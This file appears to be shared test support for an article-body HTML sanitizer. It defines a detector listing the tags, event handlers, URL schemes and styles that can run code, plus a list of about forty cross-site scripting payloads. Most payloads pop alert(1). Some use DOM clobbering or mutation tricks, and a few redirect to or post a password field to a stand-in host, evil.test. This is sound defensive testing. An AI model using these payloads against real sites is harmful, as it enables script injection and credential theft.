// Hostile article bodies, and what of a sanitized body could still run: shared by the sanitizer's tests
// in the client and those of the first screen the service draws.

function parse(html: string, doc: Document): HTMLElement {
  const box = doc.createElement('div');
  box.innerHTML = html;
  return box;
}

/** Every way a fragment could run code once it is in the page (parsed in `doc`, a real DOM's document). */
export function runnableParts(html: string, doc: Document = document): string[] {
  const found: string[] = [];
  for (const el of Array.from(parse(html, doc).querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (
      [
        'script',
        'iframe',
        'object',
        'embed',
        'form',
        'svg',
        'math',
        'style',
        'base',
        'meta',
        'link',
      ].includes(tag)
    ) {
      found.push(tag);
    }
    for (const attr of Array.from(el.attributes)) {
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`);
      if (['href', 'src', 'action', 'formaction', 'xlink:href', 'srcdoc'].includes(attr.name)) {
        const value = attr.value.replace(/\s/g, '').toLowerCase();
        if (!/^(https?:|\/|[^:]*$)/.test(value) && !/^data:image\/(png|jpeg|gif|webp)/.test(value)) {
          found.push(`${tag}[${attr.name}=${attr.value}]`);
        }
      }
      if (attr.name === 'style' && /position|expression|url\(|behavior|binding/i.test(attr.value)) {
        found.push(`${tag}[style=${attr.value}]`);
      }
      if (['id', 'name', 'class'].includes(attr.name)) found.push(`${tag}[${attr.name}]`);
    }
  }
  return found;
}

export const VECTORS = [
  '<script>alert(1)</script>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" onerror="alert(1)">',
  '<IMG SRC="javascript:alert(1);">',
  '<img src="jav&#x09;ascript:alert(1)">',
  '<img src=" javascript:alert(1)">',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">悬停</div>',
  '<p style="background:url(javascript:alert(1))">x</p>',
  '<p style="width: expression(alert(1))">x</p>',
  '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">覆盖</div>',
  '<div style="position : absolute ; top:0">覆盖</div>',
  '<style>body{display:none}</style><p>x</p>',
  '<link rel="stylesheet" href="https://evil.test/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.test">',
  '<base href="https://evil.test/">',
  '<form action="https://evil.test"><input name="password"><button formaction="javascript:alert(1)">x</button></form>',
  '<img id="cookie" name="getElementById" src="/a.jpg">',
  '<p class="overlay">x</p>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<a href="#" onclick="alert(1)">x</a>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<template><img src=x onerror=alert(1)></template>',
];
